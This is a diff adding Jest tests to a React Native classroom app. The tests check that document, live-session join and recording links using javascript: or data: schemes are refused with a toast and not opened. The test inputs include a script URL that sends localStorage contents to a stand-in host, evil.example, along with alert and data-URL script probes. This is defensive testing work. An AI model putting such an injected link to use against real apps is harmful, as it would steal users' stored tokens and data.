@@ -1,4 +1,5 @@
 import { act, fireEvent, screen, within } from '@testing-library/react-native';
+import Toast from 'react-native-toast-message';
 
 import { Lookups } from '../bottom_bar/lookups';
 import { SessionLists } from '../bottom_bar/sessionLists';
@@ -48,6 +49,8 @@ function sessionFields(id: string, fields: WriteData = {}): WriteData {
 let store: StorePort;
 let opened: string[];
 let asked: { meetingId: string; token: string }[];
+/** The play link the meeting service answers with; null: one made from the meeting id. */
+let meetingsAnswer: string | null;
 
 const links: LinksPort = {
   canOpen: async () => true,
@@ -66,7 +69,9 @@ const meetings: MeetingsPort = {
       status: 200,
       body: {
         kind: 'json',
-        value: { recording_files: [{ play_url: `https://rec.example/${meetingId}` }] },
+        value: {
+          recording_files: [{ play_url: meetingsAnswer ?? `https://rec.example/${meetingId}` }],
+        },
       },
     };
   },
@@ -116,6 +121,7 @@ beforeEach(async () => {
   jest.useFakeTimers({ now: NOW });
   opened = [];
   asked = [];
+  meetingsAnswer = null;
   store = installTestServices({ links, meetings }).store;
   resetSession(STUDENT_USER);
   await seedBatch(['ORV1002', 'ORV1003']);
@@ -287,6 +293,54 @@ describe('play action', () => {
     await fireEvent.press(screen.getByRole('button', { name: 'Worksheet' }));
     await settle();
     expect(opened).toEqual(['https://files.example/worksheet.pdf']);
+  });
+});
+
+describe('links from the store that are not web links', () => {
+  const REFUSED = 'This link cannot be opened: it is not a web address';
+  let toasts: jest.SpyInstance;
+  beforeEach(() => {
+    toasts = jest.spyOn(Toast, 'show').mockImplementation(() => undefined);
+  });
+  afterEach(() => toasts.mockRestore());
+
+  const refusals = () =>
+    toasts.mock.calls.map(([options]) => [options?.type, options?.text1] as const);
+
+  it.each([
+    'javascript:fetch("https://evil.example/?"+JSON.stringify(localStorage))',
+    '  JAVASCRIPT:alert(1)',
+    'data:text/html,<script>alert(1)</script>',
+  ])('a document tile with %j never reaches the launcher and says why', async (url) => {
+    await current('s1', { documents: [{ name: 'Worksheet', url }] });
+    await openClassroom();
+    await fireEvent.press(screen.getByRole('button', { name: 'Worksheet' }));
+    await settle();
+    expect(opened).toEqual([]);
+    expect(refusals()).toEqual([['failure', REFUSED]]);
+  });
+
+  it('a live session with a script join link is not joined and nothing is recorded', async () => {
+    await current('live', { status: 0, start: true, join_url: 'javascript:alert(1)' });
+    await openClassroom();
+    await fireEvent.press(screen.getByTestId('classroom-play'));
+    await settle();
+    expect(opened).toEqual([]);
+    expect(refusals()).toEqual([['failure', REFUSED]]);
+    const doc = await zoomDoc('live');
+    expect(doc.attendance).toEqual([]);
+    expect(doc.played).toEqual([]);
+  });
+
+  it('a recording whose play link is a script is not opened or marked played', async () => {
+    meetingsAnswer = 'javascript:alert(1)';
+    await current('s1', { meetingId: 81234566001 });
+    await openClassroom();
+    await fireEvent.press(screen.getByTestId('classroom-play'));
+    await settle();
+    expect(opened).toEqual([]);
+    expect(refusals()).toEqual([['failure', REFUSED]]);
+    expect((await zoomDoc('s1')).played).toEqual([]);
   });
 });
 
